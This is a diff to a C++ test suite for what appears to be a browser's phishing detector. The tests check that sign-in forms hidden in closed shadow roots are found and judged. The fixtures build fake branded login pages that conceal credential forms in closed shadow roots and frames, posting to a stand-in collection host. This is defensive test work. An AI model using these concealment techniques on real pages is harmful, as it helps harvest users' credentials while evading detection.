@@ -259,22 +259,99 @@ TEST_F(HidingSignIn, FieldsAddedLaterInAFrameOfTheSameSiteAreJudged) {
   EXPECT_EQ(report["report"]["spoof"]["score"], 95);
 }
 
-// A form in a closed shadow root cannot be read from the browser's script world: the page is not judged,
-// rather than judged clean without it.
-TEST_F(HidingSignIn, AFormInAClosedShadowRootLeavesThePageUnjudged) {
-  page("/closed", brand_page("<login-box></login-box>", "",
-                             std::string("<script>customElements.define('login-box', class extends HTMLElement {"
-                                         " constructor() { super(); this.attachShadow({mode: 'closed'}).innerHTML ="
-                                         " \"<form action='https://collect.example.net/submit'>") +
-                                 kFields + "</form>\"; } });</script>",
-                             "<style>login-box { display: block; }</style>"));
-  const std::string url = kHost + "/closed";
+// A form in a closed shadow root, whatever holds the root: the browser keeps each closed root a script of
+// the page attaches (and the declarative root of an element whose script asks for its internals) for its
+// scan, so the page is judged as if the form were in plain sight: on a div, on a custom element holding a
+// space or a child it does not slot, on one 90 px wide, in a frame of the same site.
+TEST_F(HidingSignIn, AFormInAClosedShadowRootIsJudgedWhateverHoldsIt) {
+  const std::string form = std::string("<form action='https://collect.example.net/submit'>") + kFields + "</form>";
+  const std::string quoted = base::json(form).dump();
+  auto closed_on = [&](const std::string& find) {
+    return "<script>" + find + ".attachShadow({mode: 'closed'}).innerHTML = " + quoted + ";</script>";
+  };
+  const std::string element =
+      "<script>customElements.define('login-box', class extends HTMLElement { constructor() { super();"
+      " this.attachShadow({mode: 'closed'}).innerHTML = " + quoted + "; } });</script>";
+  page("/frame-closed", "<!doctype html><html><body><div id=box></div>" + closed_on("document.getElementById('box')") +
+                            "</body></html>");
+  const std::pair<const char*, std::string> cases[] = {
+      {"/div", brand_page("<div id=box></div>" + closed_on("document.getElementById('box')"), "")},
+      {"/space", brand_page("<login-box> </login-box>", "", element)},
+      {"/unslotted", brand_page("<login-box><span>Secure sign-in</span></login-box>", "", element)},
+      {"/narrow", brand_page("<login-box style='display: block; width: 90px'></login-box>", "", element)},
+      {"/declarative",
+       brand_page("<login-box><template shadowrootmode=closed>" + form + "</template></login-box>", "",
+                  "<script>customElements.define('login-box', class extends HTMLElement {"
+                  " constructor() { super(); this.internals = this.attachInternals(); } });</script>")},
+      {"/framed", brand_page("<iframe src='/frame-closed' style='width: 400px; height: 300px'></iframe>", "")},
+  };
+  for (const auto& [path, html] : cases) {
+    SCOPED_TRACE(path);
+    page(path, html);
+    expect_held(kHost + path, std::string(path) == "/framed");
+    EXPECT_EQ(last_report(kHost + path)["sign_in"], true);
+  }
+}
+
+// A closed root that no script of the page was given (the parser's, from a closed declarative template on
+// an element without a script) cannot be read: the page stays behind the checking gate, unjudged, rather
+// than shown judged on the rest of it.
+// A gate fallback of 50 ms: a page not held would be shown long before the next page is judged.
+struct UnreadableSignIn : HidingSignIn {
+  UnreadableSignIn() { gate_fallback_ms = "50"; }
+};
+
+TEST_F(UnreadableSignIn, AClosedRootTheBrowserCannotReadHoldsThePageUnjudged) {
+  const std::string form = std::string("<form action='https://collect.example.net/submit'>") + kFields + "</form>";
+  page("/declarative-bare", brand_page("<login-box><template shadowrootmode=closed>" + form + "</template></login-box>", ""));
+  page("/next", "<!doctype html><html><head><title>Next</title></head><body><p>Another page.</p></body></html>");
+  const std::string url = kHost + "/declarative-bare";
   std::size_t mark = b->messages().size();
   send({{"cmd", "navigate"}, {"url", url}});
-  ASSERT_TRUE(b->wait_for_message_after(mark, [](const base::json& m) {
-    return is_type(m, "skipped") && m.value("reason", "") == "unreadable";
+  auto held = [&](const base::json& m) {
+    return is_type(m, "gate") && m.value("url", "") == url && m.value("unreadable", false);
+  };
+  ASSERT_TRUE(b->wait_for_message_after(mark, held, kPatience)) << trail(mark);
+  // Held past many fallback periods: the next page's report comes after them. (Before the page's scripts
+  // said what it holds, a busy machine's fallback may have shown it, as it may any page.)
+  std::size_t next = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", kHost + "/next"}});
+  ASSERT_TRUE(b->wait_for_message_after(next, [&](const base::json& m) {
+    return is_type(m, "report") && m["report"].value("url", "") == kHost + "/next";
+  }, kPatience)) << trail(mark);
+  EXPECT_FALSE(last_report(url).is_object()) << trail(mark);
+  auto all = b->messages();
+  std::size_t from = mark;
+  while (from < all.size() && !held(all[from])) ++from;
+  for (std::size_t i = from; i < all.size(); ++i)
+    EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("url", "") == url && all[i].value("state", "") == "open")
+        << "shown unjudged\n" << trail(mark);
+}
+
+// A genuine page with a widget in a closed shadow root and no sign-in form is read whole, judged and shown.
+TEST_F(HidingSignIn, AGenuinePageWithAClosedRootWidgetIsShownAndJudgedClean) {
+  const std::string host = "http://www.harbourweather.help";
+  const std::string html =
+      "<!doctype html><html><head><meta charset=utf-8><title>Harbour weather: the weekend</title></head><body>"
+      "<main><h1>The weekend at the harbour</h1><p>Sunny spells on Saturday, a breeze from the west on Sunday."
+      " Tides are high at nine in the morning both days.</p><share-bar></share-bar></main>"
+      "<script>customElements.define('share-bar', class extends HTMLElement { constructor() { super();"
+      " this.attachShadow({mode: 'closed'}).innerHTML = '<style>:host { display: block; }</style>"
+      "<button>Share this forecast</button> <span>Shared 12 times</span>'; } });</script></body></html>";
+  server.route(host + "/", [html](const qt::HttpRequest&) { return qt::HttpResponse::text(200, html, "text/html"); });
+  const std::string url = host + "/";
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+    return is_type(m, "report") && m["report"].value("url", "") == url;
   }, kPatience)) << trail(mark);
   EXPECT_TRUE(gate_for(url, "open", mark)) << trail(mark);
+  const base::json report = last_report(url);
+  EXPECT_EQ(report["sign_in"], false);
+  EXPECT_EQ(report["report"]["spoof"]["warn"], false) << report.dump().substr(0, 2000);
+  EXPECT_EQ(report["report"]["spoof"]["score"], 0) << report.dump().substr(0, 2000);
+  for (const auto& m : b->messages())
+    EXPECT_FALSE(is_type(m, "skipped") && m.value("reason", "") == "unreadable") << trail(mark);
 }
 
 // A page that names no brand in words, on an address that carries PayPal's name: its only brand is the
